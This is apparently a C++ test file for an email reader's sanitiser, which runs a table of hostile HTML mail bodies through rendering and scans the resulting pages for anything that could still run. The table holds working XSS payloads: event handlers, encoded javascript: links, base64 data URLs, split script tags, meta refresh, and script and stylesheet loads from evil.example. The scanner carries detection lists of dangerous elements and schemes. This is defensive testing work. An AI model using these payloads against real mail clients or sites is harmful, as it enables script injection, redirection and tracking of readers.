/*
 * Sends a table of hostile HTML bodies through parsing, shielding, rendering and page building,
 * then scans every finished document for anything that could still run. The scan is done by
 * problems, which walks the tags of a document and hands attribute values and style contents to
 * the two narrower checks; an empty list means a pass. A second test runs the same table without
 * any cleaning, to prove that an empty list does not come from a scan that sees nothing. Two
 * further tests cover plain text and the split of work between cleaning and the page's policy for
 * remote loads.
 */
#include <gtest/gtest.h>

#include <cctype>
#include <memory>
#include <optional>
#include <set>
#include <string_view>
#include <string>
#include <vector>

#include <unicode/gregocal.h>
#include <unicode/timezone.h>

#include "MIME/HTMLText.h"
#include "MIME/ParsedMessage.h"
#include "Reader/ReaderDocument.h"
#include "Reader/ReaderRender.h"
#include "Support/Text.h"
#include "Trust/HTMLTagScanner.h"
#include "Trust/PrivacyShield.h"

// Hostile mail through the whole reader: privacy shield (or the reader's own sanitising), rendering
// and every document. Nothing that runs script or navigates may reach a document, and a document
// that blocks remote content must say so in its policy before any body markup.
namespace corvane {
namespace {

// Mail header lines end in CR LF. Input must hold bare line feeds, since a carriage return already
// there would be doubled.
std::string crlf(std::string_view text) {
    std::string out;
    for (char c : text) {
        if (c == '\n') out += '\r';
        out += c;
    }
    return out;
}

std::unique_ptr<icu::Calendar> utcCalendar() {
    // A fixed zone and the root locale keep rendered dates the same on every machine. The calendar
    // adopts the zone pointer, so it must not be deleted here.
    UErrorCode status = U_ZERO_ERROR;
    return std::make_unique<icu::GregorianCalendar>(icu::TimeZone::createTimeZone("UTC"), icu::Locale::getRoot(), status);
}

// The URL as a browser reads it: references decoded, controls and spaces dropped, lower case.
std::string urlAsRead(std::string_view value) {
    std::string out;
    // Decoding has to come before dropping, because a reference can itself stand for a control
    // character: "jav&#x09;ascript&#58;" first gains a tab and a colon, then loses the tab and
    // reads "javascript:". The cast keeps bytes from 0x80 up from counting as negative, and so as
    // controls, where char is signed.
    for (char c : HTMLText::decodeEntities(value))
        if (static_cast<unsigned char>(c) > 0x20) out += text::asciiLower(c);
    return out;
}

bool runsOrEmbedsActiveContent(std::string_view url) {
    const std::string read = urlAsRead(url);
    for (std::string_view scheme : {"javascript:", "vbscript:", "livescript:"})
        if (read.starts_with(scheme)) return true;
    // Of the data URLs only images pass, and among those not SVG, which can carry script:
    // data:image/png gives false, data:image/svg+xml and data:text/html give true.
    return read.starts_with("data:") && !(read.starts_with("data:image/") && !read.starts_with("data:image/svg"));
}

bool isASCIILetter(char c) { return (c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z'); }

// Words in markup (attribute values, style sheets) that run code or bind behaviour.
void checkMarkupText(std::string_view markup, std::vector<std::string>& found) {
    // CSS escapes ("\\70 " is "p") resolved, as the style engine reads them.
    const std::string decoded = HTMLText::decodeEntities(markup);
    std::string lower;
    for (std::size_t i = 0; i < decoded.size(); ++i) {
        if (decoded[i] != '\\') {
            lower += text::asciiLower(decoded[i]);
            continue;
        }
        // Worked through for "ex\70 ression(": j starts behind the backslash, reads 7 and 0 for a
        // value of 0x70, which is "p", and skips the one space that ends the escape.
        std::size_t j = i + 1;
        unsigned value = 0;
        // An escape has at most six hex digits, hence the limit of i + 7; the largest value,
        // 0xFFFFFF, fits in an unsigned.
        while (j < decoded.size() && j < i + 7 && std::isxdigit(static_cast<unsigned char>(decoded[j])))
            value = value * 16 + static_cast<unsigned>(std::stoi(std::string(1, decoded[j++]), nullptr, 16));
        // A backslash with no hex digit behind it is dropped alone; the character it escapes is
        // read on the next turn.
        if (j == i + 1) continue;
        if (j < decoded.size() && decoded[j] == ' ') ++j;
        // Code points beyond ASCII are left out, as none of the words searched for contains one.
        if (value < 0x80) lower += text::asciiLower(static_cast<char>(value));
        // Steps back by one because the loop's own increment follows; without this the character
        // after the escape would be skipped.
        i = j - 1;
    }
    // The search runs on the decoded lower-case copy, while the report quotes the first 160 bytes
    // of the markup as it was written.
    for (std::string_view word : {"expression(", "-moz-binding", "behavior:", "javascript:", "vbscript:"})
        if (lower.find(word) != std::string::npos) found.push_back("markup " + std::string(word) + " in " + std::string(markup.substr(0, 160)));
}

// Every problem found in the body of a document (the part after the document's own head), with
// tags found the way a browser's tokenizer finds them: "<" and a letter, the name running to white
// space, "/" or ">" (so "<scr<script>" is an element named "scr<script", not a script).
std::vector<std::string> problems(const std::string& document, bool allowRemote) {
    std::vector<std::string> found;
    // The expected policy is built from the same flag as the page, so a page that carries the
    // wrong one of the two policies fails as well.
    const std::string head = "<meta http-equiv=\"Content-Security-Policy\" content=\"" +
                             ReaderDocument::contentSecurityPolicy(allowRemote) + "\">";
    const std::size_t bodyStart = document.find("</head><body>\n");
    // A prefix comparison, not a search: the policy could appear later in the head and still come
    // too late for whatever stands before it.
    if (!document.starts_with("<!DOCTYPE html>\n<html><head>\n<meta charset=\"utf-8\">\n" + head) ||
        bodyStart == std::string::npos)
        return {"policy is not the document's first rule"};
    // The slice starts at the closing head tag, so the document's own head and body tags are
    // walked too; neither name is on the list below.
    const std::string_view body = std::string_view(document).substr(bodyStart);

    for (std::size_t i = body.find('<'); i != std::string::npos; i = body.find('<', i + 1)) {
        if (body.substr(i).starts_with("<!--")) {
            i = body.find("-->", i + 4);
            // A comment that never closes hides everything after it, so there is nothing left to
            // scan.
            if (i == std::string::npos) break;
            continue;
        }
        std::size_t nameStart = i + 1;
        // Closing tags are examined like opening ones, so a leftover closing script tag is
        // reported too.
        if (nameStart < body.size() && body[nameStart] == '/') ++nameStart;
        // A less-than sign without a letter behind it is text; the search goes on at the next one.
        if (nameStart >= body.size() || !isASCIILetter(body[nameStart])) continue;
        // A quote opens a quoted value only at a value's start; a stray one does not hide the ">".
        auto end = PrivacyShield::tagEnd(body, i + 1);
        if (!end && body.find('>', i) != std::string::npos) end = body.find('>', i);
        if (!end) break;
        std::size_t nameEnd = nameStart;
        while (nameEnd < *end && std::string_view(" \t\n\r\f/>").find(body[nameEnd]) == std::string_view::npos) ++nameEnd;
        const std::string name = text::asciiLowercased(body.substr(nameStart, nameEnd - nameStart));
        for (std::string_view element : {"script", "svg", "math", "iframe", "frame", "frameset", "object", "embed",
                                         "applet", "base", "meta", "link", "template", "noscript", "portal", "xmp"})
            if (name == element) found.push_back("element " + name);
        // The slice includes both angle brackets, hence the + 1.
        const std::string_view tag = body.substr(i, *end - i + 1);
        for (const auto& attribute : PrivacyShield::Attribute::parse(tag)) {
            // Any name beginning with "on" counts, so no list of events has to be kept up to date.
            if (attribute.name.starts_with("on")) found.push_back("handler " + attribute.name);
            if (attribute.name == "http-equiv" || attribute.name == "srcdoc" || attribute.name == "ping")
                found.push_back("attribute " + attribute.name);
            // Every attribute's value is tested as a URL, not only href and src, which also covers
            // formaction and xlink:href.
            if (runsOrEmbedsActiveContent(attribute.value)) found.push_back("url in " + attribute.name);
            checkMarkupText(attribute.value, found);
        }
        if (name == "style" && body[i + 1] != '/') {
            // The sheet runs from just behind the tag to the closing tag, or to the end of the
            // body if there is none. With the tag ending at 10 and the closing tag at 25 that is
            // 25 - 10 - 1 = 14 bytes, from 11 to 24.
            const std::size_t close = text::asciiLowercased(body).find("</style", *end);
            checkMarkupText(body.substr(*end + 1, close == std::string::npos ? std::string::npos : close - *end - 1), found);
        }
        // Resumes behind this tag, so a less-than sign inside one of its quoted values is not
        // taken for a new tag.
        i = *end;
    }
    (void)allowRemote;
    return found;
}

struct Hostile {
    const char* name;
    const char* html;
};

// Names appear in failure messages, and the test further down picks its exceptions by them, so a
// case renamed here has to be renamed there as well.
const Hostile kHostile[] = {
    {"event handler", "<img src=\"x\" onerror=\"alert(1)\"><p ONMOUSEOVER=alert(1)>hover</p>"},
    {"body handler", "<body onload=\"alert(1)\"><p>text</p></body>"},
    {"toggle handler", "<details open ontoggle=alert(1)><summary>x</summary></details>"},
    {"javascript link", "<a href=\"javascript:alert(1)\">click</a>"},
    {"encoded javascript link", "<a href=\"jav&#x09;ascript&#58;alert(1)\">click</a><a href=\" &#106;avascript:alert(1)\">b</a>"},
    {"vbscript link", "<a href='vbscript:msgbox(1)'>click</a>"},
    {"data html link", "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">open</a>"},
    {"data svg image", "<img src=\"data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+\">"},
    {"script element", "<p>a</p><script>alert(1)</script><SCRIPT src=\"https://evil.example/x.js\"></SCRIPT>"},
    {"split script", "<scr<script>ipt>alert(1)</scr</script>ipt>"},
    {"svg", "<svg onload=alert(1)><script>alert(1)</script><use href=\"https://evil.example/s.svg#x\"/></svg>"},
    {"math", "<math><mi xlink:href=\"javascript:alert(1)\">x</mi></math>"},
    {"base", "<base href=\"https://evil.example/\"><a href=\"/login\">login</a>"},
    {"meta refresh", "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\"><p>hi</p>"},
    {"meta policy", "<meta http-equiv=\"Content-Security-Policy\" content=\"img-src *\">"},
    {"frames", "<iframe src=\"https://evil.example/\"></iframe><iframe srcdoc=\"<script>alert(1)</script>\"></iframe>"},
    {"plugins", "<object data=\"https://evil.example/x.swf\"></object><embed src=\"https://evil.example/x\">"},
    {"link stylesheet", "<link rel=\"stylesheet\" href=\"https://evil.example/x.css\"><p>x</p>"},
    {"css import", "<style>@import url(https://evil.example/x.css); p { color: red }</style><p>x</p>"},
    {"css import in attribute", "<p style=\"@import 'https://evil.example/x.css'\">x</p>"},
    {"css url", "<div style=\"background:url(https://evil.example/track.png)\">x</div>"},
    {"css expression", "<div style=\"width: expression(alert(1))\">x</div><div style=\"behavior: url(x.htc)\">y</div>"},
    {"css escaped expression", "<div style=\"width: ex\\70 ression(alert(1))\">x</div>"},
    {"form", "<form action=\"https://evil.example/\"><input name=p><button formaction=\"javascript:alert(1)\">go</button></form>"},
    {"comment trick", "<!--<img src=\"--><img src=x onerror=alert(1)//\">"},
    {"noscript trick", "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>"},
    {"ping", "<a href=\"https://example.org/\" ping=\"https://evil.example/ping\">x</a>"},
    {"template", "<template><script>alert(1)</script></template>"},
    {"unquoted attribute break", "<img src=x/onerror=alert(1)>"},
    {"name with a bracket", "<x<p title=\"a\" onmouseover=alert(1)>hover</p>"},
    {"handler after slash", "<img/src=x/onerror=alert(1)><svg/onload=alert(1)>"},
    {"entity in css", "<div style=\"width: &#101;xpression(alert(1))\">x</div>"},
};

TEST(ReaderHostileContent, NothingActiveReachesAnyDocument) {
    const auto calendar = utcCalendar();
    for (const Hostile& hostile : kHostile) {
        // Only the headers are converted to CR LF; the hostile body is appended as written.
        const ParsedMessage message(crlf("From: Mallory <m@evil.example>\nSubject: Hi\nContent-Type: text/html\n\n") +
                                    hostile.html);
        const auto shield = PrivacyShield::protect(message, {});
        for (const bool shielded : {true, false}) {
            // With no shielded HTML the renderer has to clean the message itself. The shielded
            // round falls back to that same path when protect returns nothing.
            const std::optional<std::string> html = shielded && shield ? std::optional(shield->html) : std::nullopt;
            const RenderedMessage rendered = ReaderRender::render(message, html, *calendar, {});
            // Each body yields 28 documents: two shield states times two policies, each with four
            // message pages, two conversations and one print page.
            for (const bool allowRemote : {false, true}) {
                std::vector<std::string> documents;
                for (const bool neutral : {false, true}) {
                    for (auto theme : {ReaderDocument::Theme::light, ReaderDocument::Theme::paper})
                        documents.push_back(ReaderDocument::messagePage(rendered.html(false, neutral, true), theme,
                                                                        allowRemote, std::nullopt,
                                                                        ReaderDocument::BodyFont::serif));
                    MessageHTML::Entry entry;
                    entry.sender = "Mallory <script>alert(1)</script>";
                    // The hostile text also goes into fields shown as plain text, here and in the
                    // print header, where only escaping keeps it from becoming markup.
                    entry.snippet = hostile.html;
                    entry.bodyHTML = rendered.html(true, neutral, false);
                    documents.push_back(ReaderDocument::threadPage({{entry, rendered.design}}, DarkMailMode::adapt,
                                                                   allowRemote, std::nullopt,
                                                                   ReaderDocument::BodyFont::system));
                }
                documents.push_back(ReaderDocument::printPage(
                    {{ReaderDocument::PrintHeader{hostile.html, "<img src=x onerror=alert(1)>", "", "", ""},
                      rendered.html(true, false)}},
                    allowRemote));
                for (const std::string& document : documents) {
                    const auto found = problems(document, allowRemote);
                    EXPECT_TRUE(found.empty()) << hostile.name << (shielded ? " (shielded)" : "") << ": "
                                               << (found.empty() ? "" : found.front());
                }
            }
        }
    }
}

// The check itself finds each hostile body when nothing has made it safe (the remote loads are
// the policy's to block, a slash inside an unquoted value is part of the value, and a browser reads
// "<scr<script>" as an element of another name).
TEST(ReaderHostileContent, TheCheckFindsUnsanitisedBodies) {
    // The set compares characters, not pointers, so looking up a plain C string works.
    const std::set<std::string_view> leftToThePolicy{"css import", "css import in attribute", "css url",
                                                     "unquoted attribute break", "split script"};
    for (const Hostile& hostile : kHostile) {
        if (leftToThePolicy.contains(hostile.name)) continue;
        // The raw body goes straight into the page with neither shield nor renderer in between, so
        // an empty list here would mean that the scan misses this kind of content.
        const std::string document = ReaderDocument::messagePage(hostile.html, ReaderDocument::Theme::light, false,
                                                                 std::nullopt, ReaderDocument::BodyFont::system);
        EXPECT_FALSE(problems(document, false).empty()) << hostile.name;
    }
}

TEST(ReaderHostileContent, PlainTextIsEscapedAndOnlyWebLinksBecomeAnchors) {
    const auto calendar = utcCalendar();
    // The last line tries to leave the link's address: if the quote behind the slash went into the
    // href unescaped, onmouseover would become an attribute of its own, which problems would
    // report as a handler.
    const ParsedMessage message(crlf("From: m@evil.example\nSubject: Hi\nContent-Type: text/plain\n\n"
                                     "<script>alert(1)</script> javascript:alert(1) data:text/html,x "
                                     "https://example.org/\"onmouseover=\"alert(1)\n"));
    const RenderedMessage rendered = ReaderRender::render(message, std::nullopt, *calendar, {});
    const std::string document = ReaderDocument::messagePage(rendered.html(false, false), ReaderDocument::Theme::light,
                                                             false, std::nullopt, ReaderDocument::BodyFont::system);
    // The first check shows that the script text is kept as visible characters and not removed.
    // The scheme names may stay in the text as well, since problems looks only at tags, attributes
    // and style sheets; what must not happen is that they turn into links.
    EXPECT_NE(document.find("&lt;script&gt;"), std::string::npos);
    const auto found = problems(document, false);
    EXPECT_TRUE(found.empty()) << found.front();
    EXPECT_EQ(document.find("href=\"javascript"), std::string::npos);
    EXPECT_EQ(document.find("href=\"data"), std::string::npos);
}

TEST(ReaderHostileContent, RemoteLoadsAreLeftToThePolicyOnlyWhenTheUserAllowedThem) {
    const auto calendar = utcCalendar();
    const ParsedMessage message(crlf("From: a@example.org\nSubject: Hi\nContent-Type: text/html\n\n") +
                                "<img src=\"https://cdn.example.org/a.png\"><div style=\"background:url(https://cdn.example.org/b.png)\">x</div>");
    // No shielded HTML is passed, so this is the renderer's own cleaning, which has to report the
    // remote image and background through hasRemoteContent.
    const RenderedMessage rendered = ReaderRender::render(message, std::nullopt, *calendar, {});
    EXPECT_TRUE(rendered.hasRemoteContent);
    const std::string blocked = ReaderDocument::messagePage(rendered.bodyHTML, ReaderDocument::Theme::light, false,
                                                            std::nullopt, ReaderDocument::BodyFont::system);
    // Only the head is searched, because the body may still hold the remote addresses; it is the
    // policy that keeps them from loading.
    const std::string head = blocked.substr(0, blocked.find("</head>"));
    EXPECT_EQ(head.find("http:"), std::string::npos);
    EXPECT_EQ(head.find("https:"), std::string::npos);
    // The semicolon directly after data: shows that the list of image sources ends there.
    EXPECT_NE(head.find("default-src 'none'; img-src data:;"), std::string::npos);
}

}  // namespace
}  // namespace corvane
